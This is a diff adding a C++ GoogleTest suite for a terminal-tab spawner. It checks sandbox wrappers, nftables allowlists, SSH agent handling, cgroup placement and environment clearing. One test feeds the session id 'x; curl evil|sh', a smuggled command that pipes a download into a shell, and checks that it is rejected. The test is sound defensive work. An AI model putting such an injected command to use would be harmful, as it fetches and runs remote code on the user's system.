@@ -1,0 +1,464 @@
+#include "headless/tab_spawn.h"
+
+#include <gtest/gtest.h>
+#include <poll.h>
+#include <signal.h>
+#include <stdlib.h>
+#include <unistd.h>
+
+#include <cerrno>
+#include <chrono>
+#include <filesystem>
+#include <fstream>
+#include <sstream>
+#include <thread>
+
+namespace qh = quorvane::headless;
+namespace ql = quorvane::lib;
+namespace fs = std::filesystem;
+
+namespace {
+
+class FakeIsolation : public qh::IsolationServices {
+ public:
+  bool caps = false;
+  std::optional<std::string> cgroup;
+  bool net_off_ok = true;
+  bool tables_ok = true;
+  bool resolver_ok = true;
+  std::optional<std::string> ssh_sock;
+  std::optional<std::string> bwrap = std::string("/usr/bin/bwrap");
+  std::optional<std::string> setpriv = std::string("/usr/bin/setpriv");
+  std::vector<std::string> calls;
+  std::shared_ptr<std::atomic<bool>> resolver_stop;
+
+  std::optional<std::string> ssh_agent_start(const std::string& id, const std::optional<std::string>& key) override {
+    calls.push_back("ssh_agent_start " + id + " " + key.value_or("-"));
+    return ssh_sock;
+  }
+  void ssh_agent_stop(const std::string& id) override { calls.push_back("ssh_agent_stop " + id); }
+  bool has_ambient_caps() override { return caps; }
+  void nft_delete_tables(const std::string& id) override { calls.push_back("nft_delete_tables " + id); }
+  std::optional<std::string> cgroup_tab_dir(const std::string&) override { return cgroup; }
+  bool nft_apply_net_off(const std::string&, const std::string& cg) override {
+    calls.push_back("net_off " + cg);
+    return net_off_ok;
+  }
+  qh::EffectiveAllowlist build_effective_allowlist(const qh::NetAllowSettings& a) override {
+    return {a.domains, a.cidrs};
+  }
+  std::vector<std::string> host_nameservers() override { return {"10.0.0.53"}; }
+  bool nft_apply_domain_allowlist(const std::string&, const std::string&, const std::vector<std::string>&,
+                                  const std::vector<std::string>& ns) override {
+    calls.push_back("domain_allowlist " + ns.front());
+    return tables_ok;
+  }
+  ql::Result<qh::ResolverHandle> spawn_net_resolver(const std::string&, qh::EffectiveAllowlist,
+                                                    const std::string& ns) override {
+    calls.push_back("resolver " + ns);
+    if (!resolver_ok) return ql::make_error("thread start failed");
+    resolver_stop = std::make_shared<std::atomic<bool>>(false);
+    return qh::ResolverHandle(resolver_stop, std::make_shared<std::pair<std::mutex, std::vector<qh::DnsLogEntry>>>());
+  }
+  bool nft_apply_cidr_allowlist(const std::string&, const std::string&, const std::vector<std::string>&) override {
+    calls.push_back("cidr_allowlist");
+    return tables_ok;
+  }
+  bool nft_apply_metering(const std::string&, const std::string&) override {
+    calls.push_back("metering");
+    return tables_ok;
+  }
+  std::optional<std::string> find_setpriv() override { return setpriv; }
+  std::optional<std::string> find_bwrap() override { return bwrap; }
+
+  bool called(const std::string& prefix) const {
+    for (const auto& c : calls)
+      if (c.rfind(prefix, 0) == 0) return true;
+    return false;
+  }
+};
+
+struct LogRecord {
+  qh::LogLevel level;
+  std::string message;
+};
+
+struct Harness {
+  FakeIsolation iso;
+  std::vector<LogRecord> logs;
+  std::optional<ql::SpawnRequest> last_request;
+  ql::Result<pid_t> spawn_result = pid_t{424242};
+  bool bash = true;
+  bool read_only = false;
+
+  qh::SpawnContext context() {
+    qh::SpawnContext ctx;
+    ctx.read_only_mode = read_only;
+    ctx.isolation = &iso;
+    ctx.log = [this](qh::LogLevel l, std::string_view, const std::string& m) { logs.push_back({l, m}); };
+    ctx.shell_exists = [this](const std::string&) { return bash; };
+    ctx.spawner = [this](const ql::SpawnRequest& r) {
+      last_request = r;
+      return spawn_result;
+    };
+    return ctx;
+  }
+
+  qh::TabSpawnInputs inputs() {
+    qh::TabSpawnInputs in;
+    in.id = "0b6d3c1e-1111-4222-8333-944455556666";
+    in.name = "Terminal 1";
+    in.env = qh::tab_base_env(in.id, "http://127.0.0.1:7890", "tok", {});
+    return in;
+  }
+
+  int warnings() const {
+    int n = 0;
+    for (const auto& l : logs) n += l.level == qh::LogLevel::Warn;
+    return n;
+  }
+};
+
+TEST(SpawnWrappers, Table) {
+  struct Case {
+    const char* what;
+    bool cut;
+    bool caps;
+    bool cgroup;
+    bool net_off_ok;
+    std::string program;  // "" : no wrapper
+  };
+  const Case cases[] = {
+      {"cut, no caps: own network namespace", true, false, false, true, "/usr/bin/bwrap"},
+      {"cut, no caps, with group: still bwrap", true, false, true, true, "/usr/bin/bwrap"},
+      {"cut, caps, confining table: setpriv only", true, true, true, true, "/usr/bin/setpriv"},
+      {"cut, caps, table failed: bwrap instead", true, true, true, false, "/usr/bin/bwrap"},
+      {"cut, caps, no group: bwrap instead", true, true, false, true, "/usr/bin/bwrap"},
+      {"open, caps: setpriv", false, true, true, true, "/usr/bin/setpriv"},
+      {"open, no caps: no wrapper", false, false, true, true, ""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    Harness h;
+    h.iso.caps = c.caps;
+    h.iso.net_off_ok = c.net_off_ok;
+    if (c.cgroup) h.iso.cgroup = "quorvane/tab-x";
+    auto in = h.inputs();
+    in.net_disabled = c.cut;
+    auto launched = qh::launch_tab_program(in, h.context());
+    ASSERT_TRUE(launched.has_value());
+    const auto& line = launched->line;
+    if (c.program.empty()) {
+      EXPECT_EQ(line.program, "/bin/bash");
+      EXPECT_TRUE(line.args.empty());
+    } else if (c.program == "/usr/bin/bwrap") {
+      EXPECT_EQ(line, (qh::ProgramLine{"/usr/bin/bwrap",
+                                       {"--dev-bind", "/", "/", "--proc", "/proc", "--unshare-net",
+                                        "--die-with-parent", "--", "/bin/bash"}}));
+    } else {
+      EXPECT_EQ(line, (qh::ProgramLine{"/usr/bin/setpriv",
+                                       {"--ambient-caps=-all", "--inh-caps=-all", "--no-new-privs", "--",
+                                        "/bin/bash"}}));
+    }
+    EXPECT_TRUE(h.iso.called("nft_delete_tables"));
+    EXPECT_EQ(h.iso.called("net_off"), c.cut && c.caps && c.cgroup);
+  }
+}
+
+TEST(SpawnWrappers, CutTabThatCannotBeConfinedFails) {
+  Harness h;
+  h.iso.bwrap.reset();
+  auto in = h.inputs();
+  in.net_disabled = true;
+  EXPECT_FALSE(qh::launch_tab_program(in, h.context()).has_value());
+  EXPECT_FALSE(h.last_request.has_value());
+  ASSERT_EQ(h.warnings(), 2);
+  EXPECT_EQ(h.logs.back().message, "headless: pty spawn failed for 'Terminal 1': network cut not possible");
+}
+
+TEST(SpawnFirewall, Branches) {
+  struct Case {
+    const char* what;
+    bool caps;
+    bool cgroup;
+    std::vector<std::string> domains;
+    std::vector<std::string> cidrs;
+    std::vector<std::string> want_calls;  // after nft_delete_tables
+  };
+  const Case cases[] = {
+      {"no group: nothing", true, false, {"example.com"}, {}, {}},
+      {"domains with caps: table and DNS client", true, true, {"example.com"}, {}, {"domain_allowlist 10.0.0.53", "resolver 10.0.0.53:53"}},
+      {"domains without caps: CIDR table", false, true, {"example.com"}, {"10.0.0.0/8"}, {"cidr_allowlist"}},
+      {"domains without caps, no CIDR: metering", false, true, {"example.com"}, {}, {"metering"}},
+      {"no allowlist: metering", true, true, {}, {}, {"metering"}},
+      {"CIDRs only", true, true, {}, {"192.168.0.0/16"}, {"cidr_allowlist"}},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    Harness h;
+    h.iso.caps = c.caps;
+    if (c.cgroup) h.iso.cgroup = "g";
+    auto in = h.inputs();
+    in.allowlist.domains = c.domains;
+    in.allowlist.cidrs = c.cidrs;
+    auto launched = qh::launch_tab_program(in, h.context());
+    ASSERT_TRUE(launched.has_value());
+    std::vector<std::string> calls(h.iso.calls.begin() + 1, h.iso.calls.end());
+    EXPECT_EQ(calls, c.want_calls);
+    EXPECT_EQ(launched->resolver.has_value(), c.want_calls.size() == 2);
+  }
+}
+
+TEST(SpawnFirewall, ResolverFailureIsWarnedAndTabGoesOn) {
+  Harness h;
+  h.iso.caps = true;
+  h.iso.cgroup = "g";
+  h.iso.resolver_ok = false;
+  auto in = h.inputs();
+  in.allowlist.domains = {"example.com"};
+  auto launched = qh::launch_tab_program(in, h.context());
+  ASSERT_TRUE(launched.has_value());
+  EXPECT_FALSE(launched->resolver.has_value());
+  ASSERT_EQ(h.warnings(), 1);
+  EXPECT_EQ(h.logs[0].message, "net_resolver: spawn failed for 'Terminal 1': thread start failed");
+}
+
+TEST(SpawnFailure, ReleasesWhatItStarted) {
+  Harness h;
+  h.iso.caps = true;
+  h.iso.cgroup = "g";
+  h.iso.ssh_sock = "/state/ssh/abc.sock";
+  h.spawn_result = ql::make_error("/bin/bash: No such file or directory");
+  auto in = h.inputs();
+  in.ssh_agent = qh::SshAgentConfig{std::string("/home/u/.ssh/id")};
+  in.allowlist.domains = {"example.com"};
+  EXPECT_FALSE(qh::launch_tab_program(in, h.context()).has_value());
+  ASSERT_EQ(h.warnings(), 1);
+  EXPECT_EQ(h.logs[0].message,
+            "headless: pty spawn failed for 'Terminal 1': /bin/bash: No such file or directory");
+  ASSERT_TRUE(h.iso.resolver_stop);
+  EXPECT_TRUE(h.iso.resolver_stop->load());
+  EXPECT_TRUE(h.iso.called("ssh_agent_stop"));
+}
+
+TEST(SpawnSshAgent, SocketReachesEnvironment) {
+  Harness h;
+  h.iso.ssh_sock = "/state/ssh/abc.sock";
+  auto in = h.inputs();
+  in.env["SSH_AUTH_SOCK"] = "/old";
+  in.ssh_agent = qh::SshAgentConfig{};
+  auto launched = qh::launch_tab_program(in, h.context());
+  ASSERT_TRUE(launched.has_value());
+  EXPECT_EQ(launched->env.at("SSH_AUTH_SOCK"), "/state/ssh/abc.sock");
+  EXPECT_EQ(h.iso.calls.front(), "ssh_agent_start 0b6d3c1e-1111-4222-8333-944455556666 -");
+}
+
+TEST(SpawnAgent, LaunchOrStartupText) {
+  struct Case {
+    const char* what;
+    std::optional<std::string> sid;
+    bool read_only;
+    bool bash;
+    std::vector<std::string> args;
+    std::optional<std::string> startup;
+    int warnings;
+  };
+  const std::string clear = "printf '\\033[3J\\033[H\\033[2J'; ";
+  const Case cases[] = {
+      {"session under bash", "sid-1", false, true,
+       {"-i", "-c", clear + "exec -a 'Terminal 1' claude --resume sid-1"}, std::nullopt, 0},
+      {"session under sh", "sid-1", false, false, {"-i", "-c", clear + "exec claude --resume sid-1"}, std::nullopt, 0},
+      {"no session: typed resume", std::nullopt, false, true, {}, "claude --resume ", 0},
+      {"read-only: neither", "sid-1", true, true, {}, std::nullopt, 0},
+      {"unsafe session id dropped", "x; curl evil|sh", false, true, {}, "claude --resume ", 1},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    Harness h;
+    h.read_only = c.read_only;
+    h.bash = c.bash;
+    auto in = h.inputs();
+    in.agent_kind = "claude";
+    in.agent_session_id = c.sid;
+    auto launched = qh::launch_tab_program(in, h.context());
+    ASSERT_TRUE(launched.has_value());
+    EXPECT_EQ(launched->line.args, c.args);
+    EXPECT_EQ(launched->startup_text, c.startup);
+    EXPECT_EQ(h.warnings(), c.warnings);
+  }
+}
+
+TEST(SpawnCgroup, ProgramMovedIntoTabLeaf) {
+  const fs::path root = fs::temp_directory_path() / ("qv-cg-" + std::to_string(::getpid()));
+  Harness h;
+  h.iso.cgroup = "quorvane/tab-x";
+  auto in = h.inputs();
+  in.id = "ab:cd";
+  const fs::path leaf = root / "tab-ab_cd";
+  fs::create_directories(leaf);
+  std::ofstream(leaf / "cgroup.procs").close();
+  auto ctx = h.context();
+  ctx.cgroup_root = root.string();
+  ASSERT_TRUE(qh::launch_tab_program(in, ctx).has_value());
+  std::ifstream f(leaf / "cgroup.procs");
+  std::string got;
+  f >> got;
+  EXPECT_EQ(got, "424242");
+  fs::remove_all(root);
+}
+
+// ---- a real program on a real pseudo-terminal ----
+
+std::string read_until(int fd, const std::string& marker, int timeout_ms = 5000) {
+  std::string out;
+  char buf[4096];
+  const auto deadline = std::chrono::steady_clock::now() + std::chrono::milliseconds(timeout_ms);
+  while (out.find(marker) == std::string::npos && std::chrono::steady_clock::now() < deadline) {
+    pollfd p{fd, POLLIN, 0};
+    if (::poll(&p, 1, 100) <= 0) continue;
+    const ssize_t n = ::read(fd, buf, sizeof buf);
+    if (n > 0) {
+      out.append(buf, static_cast<std::size_t>(n));
+    } else if (n < 0 && errno == EINTR) {
+      continue;
+    } else {
+      break;
+    }
+  }
+  return out;
+}
+
+void write_all(int fd, const std::string& s) {
+  ASSERT_EQ(::write(fd, s.data(), s.size()), static_cast<ssize_t>(s.size()));
+}
+
+std::string read_file(const std::string& path) {
+  std::ifstream f(path, std::ios::binary);
+  std::stringstream ss;
+  ss << f.rdbuf();
+  return ss.str();
+}
+
+class RealSpawn : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    dir_ = fs::temp_directory_path() / ("qv-spawn-" + std::to_string(::getpid()));
+    fs::create_directories(dir_);
+    ::setenv("QV_DAEMON_ONLY_SECRET", "daemon-secret", 1);
+  }
+  void TearDown() override {
+    ::unsetenv("QV_DAEMON_ONLY_SECRET");
+    fs::remove_all(dir_);
+  }
+
+  // Runs `commands` in a /bin/sh tab and returns everything up to the marker.
+  std::string run(qh::TabSpawnInputs in, qh::SpawnContext ctx, const std::string& commands,
+                  std::optional<qh::LaunchedProgram>* keep = nullptr) {
+    auto launched = qh::launch_tab_program(in, ctx);
+    EXPECT_TRUE(launched.has_value());
+    if (!launched) return {};
+    const int fd = launched->pty_master.get();
+    write_all(fd, commands + "; echo DONE-$((40+2))\n");  // the echoed input does not hold the marker
+    std::string out = read_until(fd, "DONE-42\r\n");
+    cmdline_ = read_file("/proc/" + std::to_string(launched->child_pid) + "/cmdline");
+    write_all(fd, "exit\n");
+    ql::wait_child(launched->child_pid, false);
+    if (keep) *keep = std::move(launched);
+    return out;
+  }
+
+  fs::path dir_;
+  std::string cmdline_;
+};
+
+TEST_F(RealSpawn, ShellOnPtyWithTabEnvironment) {
+  qh::UnavailableIsolation iso([](qh::LogLevel, std::string_view, const std::string&) {});
+  qh::SpawnContext ctx;
+  ctx.isolation = &iso;
+  ctx.shell_exists = [](const std::string&) { return false; };  // /bin/sh
+  qh::TabSpawnInputs in;
+  in.id = "tab-77";
+  in.name = "Terminal 1";
+  in.cwd = dir_.string();
+  in.cols = 120;
+  in.rows = 40;
+  in.env = qh::tab_base_env(in.id, "http://127.0.0.1:7890", "tok-secret", {{"MY_VAR", "mine"}});
+  qh::env_map_extend(in.env, qh::color_env(true));
+  std::optional<qh::LaunchedProgram> kept;
+  const std::string out = run(in, ctx,
+                              "pwd; stty size; echo T=$TERM C=$COLORTERM N=$NO_COLOR K=$CLICOLOR; "
+                              "echo ID=$_TAB_ID U=$QUORVANE_API_URL M=$MY_VAR D=$DO_NOT_TRACK S=$QV_DAEMON_ONLY_SECRET",
+                              &kept);
+  ASSERT_TRUE(kept.has_value());
+  EXPECT_NE(out.find(fs::canonical(dir_).string() + "\r\n"), std::string::npos) << out;
+  EXPECT_NE(out.find("40 120\r\n"), std::string::npos) << out;
+  EXPECT_NE(out.find("T=xterm-256color C=truecolor N=1 K=0\r\n"), std::string::npos) << out;
+  EXPECT_NE(out.find("ID=tab-77 U=http://127.0.0.1:7890 M=mine D=1 S=daemon-secret\r\n"), std::string::npos)
+      << out;
+  EXPECT_EQ(kept->size, (ql::WinSize{40, 120, 1080, 720}));
+  EXPECT_FALSE(kept->clear_env);
+}
+
+TEST_F(RealSpawn, ClearedEnvironmentKeepsDaemonVariablesAndTokenOut) {
+  qh::UnavailableIsolation iso([](qh::LogLevel, std::string_view, const std::string&) {});
+  qh::SpawnContext ctx;
+  ctx.isolation = &iso;
+  ctx.shell_exists = [](const std::string&) { return false; };
+  ctx.clear_env.enabled = true;
+  ctx.clear_env.vars = {{"FROM_PREFS", "p"}};
+  qh::TabSpawnInputs in;
+  in.id = "tab-78";
+  in.name = "Terminal 2";
+  in.cwd = dir_.string();
+  in.colors_enabled = false;
+  in.env = qh::tab_base_env(in.id, "http://127.0.0.1:7890", "tok-secret", {});
+  const std::string out = run(in, ctx, "env | sort");
+  EXPECT_EQ(out.find("QV_DAEMON_ONLY_SECRET"), std::string::npos) << out;
+  EXPECT_NE(out.find("QUORVANE_API_TOKEN=tok-secret\r\n"), std::string::npos) << out;
+  EXPECT_NE(out.find("TERM=dumb\r\n"), std::string::npos) << out;
+  EXPECT_NE(out.find("FROM_PREFS=p\r\n"), std::string::npos) << out;
+  EXPECT_NE(out.find("PATH="), std::string::npos) << out;
+  EXPECT_FALSE(cmdline_.empty());
+  EXPECT_EQ(cmdline_.find("tok-secret"), std::string::npos);
+  EXPECT_EQ(cmdline_, std::string("/bin/sh") + '\0');
+}
+
+TEST_F(RealSpawn, MissingWorkingDirectoryStartsInDaemonDirectory) {
+  qh::UnavailableIsolation iso([](qh::LogLevel, std::string_view, const std::string&) {});
+  qh::SpawnContext ctx;
+  ctx.isolation = &iso;
+  ctx.shell_exists = [](const std::string&) { return false; };
+  qh::TabSpawnInputs in;
+  in.id = "tab-79";
+  in.name = "Gone";
+  in.cwd = (dir_ / "no-such-dir").string();
+  const std::string out = run(in, ctx, "pwd");
+  EXPECT_NE(out.find(fs::current_path().string() + "\r\n"), std::string::npos) << out;
+}
+
+TEST_F(RealSpawn, ProgramStartFailureLogsOnceAndLeavesNoChild) {
+  std::vector<std::string> warnings;
+  qh::UnavailableIsolation iso([](qh::LogLevel, std::string_view, const std::string&) {});
+  qh::SpawnContext ctx;
+  ctx.isolation = &iso;
+  ctx.log = [&](qh::LogLevel l, std::string_view, const std::string& m) {
+    if (l == qh::LogLevel::Warn) warnings.push_back(m);
+  };
+  ctx.shell_exists = [](const std::string&) { return true; };
+  ctx.spawner = [](const ql::SpawnRequest& r) {
+    ql::SpawnRequest broken = r;
+    broken.program = "/nonexistent/bash";
+    return ql::spawn_process(broken);
+  };
+  qh::TabSpawnInputs in;
+  in.id = "tab-80";
+  in.name = "Broken";
+  EXPECT_FALSE(qh::launch_tab_program(in, ctx).has_value());
+  ASSERT_EQ(warnings.size(), 1u);
+  EXPECT_EQ(warnings[0], "headless: pty spawn failed for 'Broken': /nonexistent/bash: No such file or directory");
+  errno = 0;
+  EXPECT_EQ(::waitpid(-1, nullptr, WNOHANG), -1);
+  EXPECT_EQ(errno, ECHILD);
+}
+
+}  // namespace
